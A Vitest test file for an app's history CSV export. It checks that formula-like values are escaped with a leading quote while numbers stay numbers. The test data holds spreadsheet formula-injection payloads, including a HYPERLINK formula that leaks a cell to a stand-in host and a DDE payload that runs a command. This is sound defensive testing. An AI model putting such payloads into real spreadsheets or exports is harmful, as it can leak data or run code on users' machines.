import { AppDatabase } from '@core/database/app_database';
import type { Database } from '@core/database/database';
import { memoryFileOpener } from '@core/database/node_database';
import { parse } from 'csv-parse/sync';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { csvField, csvHeader, exportCsv } from './history_csv';

let db: Database;

beforeEach(async () => {
  AppDatabase.configure({ open: memoryFileOpener(new Map()), databasesDirectory: '' });
  db = await AppDatabase.instance.database;
});

afterEach(async () => {
  await AppDatabase.instance.close();
});

/** Identities an earlier version's restore let in, each one a formula to a spreadsheet. */
const hostileIds = [
  '=HYPERLINK("http://example.invalid/?leak="&A1,"Open")',
  "-2+3+cmd|' /C calc'!A0",
  '+1+1',
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
];

describe('the CSV export in a spreadsheet', () => {
  it('shows every text that would be a formula as text, and keeps numbers numbers', async () => {
    for (const [i, uid] of hostileIds.entries()) {
      const id = await db.insert('games', { date: `2024-01-0${i + 1}T10:00:00.000`, duration: 1000, uid });
      await db.insert('problems', {
        problem: '-5 - -3',
        correct_answer: '-2',
        user_answer: '-20',
        answer_ms: 1500,
        game_id: id,
      });
    }
    const csv = await exportCsv(db);
    const rows: string[][] = parse(csv, { relax_column_count: false });
    expect(rows[0]).toEqual(csvHeader);
    expect(rows.slice(1)).toEqual(
      hostileIds.map((uid, i) => [
        `2024-01-0${i + 1}T10:00:00.000`,
        `'${uid}`,
        'subtraction',
        '-5',
        '-3',
        '-2',
        '-20',
        '0',
        '1500',
      ]),
    );
  });

  it.each([
    ['-5', '-5', '-5'],
    ['-0.25', '-0.25', '-0.25'],
    ['12', '12', '12'],
    ['-', `"'-"`, "'-"],
    ['-5x', `"'-5x"`, "'-5x"],
    ['=1', `"'=1"`, "'=1"],
    ['say "hi", then go', '"say ""hi"", then go"', 'say "hi", then go'],
    ['line\nbreak', '"line\nbreak"', 'line\nbreak'],
    ["it's", "it's", "it's"],
  ])('writes %j as %s, which a CSV reader reads as %j', (value, field, read) => {
    expect(csvField(value)).toBe(field);
    expect(parse(`${field},${csvField(null)}\r\n`)).toEqual([[read, '']]);
  });
});
